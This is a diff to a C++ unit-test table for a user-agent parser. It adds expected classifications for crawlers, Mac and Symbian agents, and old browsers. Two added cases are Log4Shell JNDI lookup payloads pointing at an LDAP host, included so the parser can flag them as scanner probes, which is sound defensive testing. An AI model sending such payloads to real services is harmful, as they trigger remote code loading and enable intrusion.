@@ -799,8 +799,9 @@ const AgentCase kAgents[] = {
      "", "", R"ua(Bot)ua", R"ua(Unknown robot)ua"},
     {R"ua(yp-crawl@attinteractive.com)ua",
      "", "", "", R"ua(Unknown robot)ua"},
+    // The Internet Archive's old crawler names no browser or system.
     {R"ua(InternetArchive-1.0)ua",
-     "", "", "", ""},
+     "", "", "", R"ua(Unknown robot)ua"},
     {R"ua(Mozilla/5.0 (compatible; UptimeRobot/2.0; http://www.uptimerobot.com/))ua",
      "", "", R"ua(Bot)ua", R"ua(UptimeRobot)ua"},
     {R"ua(Mozilla/5.0 (compatible; MJ12bot/v1.4.8; http://mj12bot.com/))ua",
@@ -837,8 +838,56 @@ const AgentCase kAgents[] = {
      "", "", R"ua(Bot)ua", R"ua(Daum)ua"},
     {R"ua(Mozilla/5.0 (X11; Datanyze; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/65.0.3325.181 Safari/537.36)ua",
      R"ua(Linux)ua", R"ua(Google Chrome 65)ua", R"ua(Desktop)ua", R"ua(Datanyze)ua"},
+    // A bare product name without a browser, engine, system or device of a
+    // person is a tool's (this one takes screenshots), not a visitor's.
     {R"ua(ZooShot 0.42)ua",
+     "", "", "", R"ua(Unknown robot)ua"},
+    // Mac apps and tools that name the Mac without "Mac OS X" or Macintosh.
+    {R"ua(Spotify/1.2.26.1187 OSX/0 (MacBookPro18,1))ua",
+     R"ua(macOS)ua", "", "", ""},
+    {R"ua(curl/8.1.2 (x86_64-apple-darwin22.0) libcurl/8.1.2)ua",
+     R"ua(macOS)ua", "", R"ua(Bot)ua", R"ua(libcurl)ua"},
+    {R"ua(Zoom/5.16.10 (Mac OS 14.1.1))ua",
+     R"ua(macOS)ua", "", "", ""},
+    // An Android app on a Chromebook: its build is one of ChromeOS.
+    {R"ua(Mozilla/5.0 (Linux; Android 11; Pixelbook Build/R112-15359.58.0; wv) AppleWebKit/537.36 (KHTML, like Gecko) Version/4.0 Chrome/112.0.5615.136 Safari/537.36)ua",
+     R"ua(ChromeOS)ua", R"ua(Android WebView 112)ua", R"ua(Desktop)ua", ""},
+    // Symbian phones that name it SymbOS, or only their Nokia N model.
+    {R"ua(Mozilla/5.0 (SymbOS; U; en) AppleWebKit/413 (KHTML, like Gecko) Safari/413)ua",
+     R"ua(Symbian)ua", "", R"ua(Mobile)ua", ""},
+    {R"ua(NokiaN73-1/2.0628.0.0.1 Profile/MIDP-2.0 Configuration/CLDC-1.1)ua",
+     R"ua(Symbian)ua", R"ua(Nokia Browser)ua", R"ua(Mobile)ua", ""},
+    // Scanners' probes, services and tools that name no browser or system.
+    {R"ua(${jndi:ldap://198.51.100.7:1389/a})ua",
+     "", "", "", R"ua(Scanner)ua"},
+    {R"ua(Mozilla/5.0 ${jndi:ldap://198.51.100.7:1389/Exploit})ua",
+     "", "", "", R"ua(Scanner)ua"},
+    {R"ua(Google-Cloud-Scheduler)ua",
+     "", "", R"ua(Bot)ua", R"ua(Unknown robot)ua"},
+    {R"ua(Apache-HttpClient/4.5.13 (Java/17.0.1))ua",
+     "", "", R"ua(Bot)ua", R"ua(Apache HttpClient)ua"},
+    {R"ua(Expanse, a Palo Alto Networks company, searches across the global IPv4 space multiple times per day to identify customers&#39; presences on the Internet.)ua",
+     "", "", R"ua(Bot)ua", R"ua(Expanse)ua"},
+    // No agent at all tells nothing.
+    {R"ua(-)ua",
      "", "", "", ""},
+    // Browsers of people whose agent a toolbar or extension marked with an
+    // address or a name; a robot in a browser's agent still names itself.
+    {R"ua(Mozilla/4.0 (compatible; MSIE 6.0; Windows 98; www.k2pdf.com))ua",
+     R"ua(Windows 98)ua", R"ua(Internet Explorer 6)ua", R"ua(Desktop)ua", ""},
+    {R"ua(Mozilla/5.0 (Windows; U; Windows NT 6.0; en-US; rv:1.9.1.8) Gecko/20100202 Firefox/3.5.8 (.NET CLR 3.5.30729) FirePHP/0.4)ua",
+     R"ua(Windows Vista)ua", R"ua(Firefox 3)ua", R"ua(Desktop)ua", ""},
+    {R"ua(Mozilla/5.0 (X11; Linux x86_64; rv:38.0) Gecko/20100101 Firefox/38.0 (compatible; AmazonProductDiscovery/1.0; https://vendorcentral.amazon.com/support/amazonproductdiscovery))ua",
+     R"ua(Linux)ua", R"ua(Firefox 38)ua", R"ua(Bot)ua", R"ua(Unknown robot)ua"},
+    // Browsers that name only themselves and the phone.
+    {R"ua(Mozilla/3.0 (compatible; NetPositive/2.1.1; BeOS))ua",
+     R"ua(BeOS)ua", "", "", ""},
+    {R"ua(MQQBrowser/Mini2.2 (SAMSUNG-GT-B5310/B5310JPJA1))ua",
+     "", R"ua(QQ Browser)ua", "", ""},
+    {R"ua([FBAN/FB4A;FBAV/3.9;FBBV/666389;FBDM/{density=1.0,width=320,height=480};FBLC/en_US;FBCR/o2 - de;FBPN/com.facebook.katana;FBDV/HTC Desire 200;FBSV/4.0.3;FBOP/18;FBCA/armeabi-v7a:armeabi;])ua",
+     "", R"ua(Facebook App 3)ua", "", ""},
+    {R"ua(Konqueror/1.1.2)ua",
+     "", R"ua(Konqueror 1)ua", "", ""},
 };
 
 class ShippedRuleFiles : public ::testing::Test {
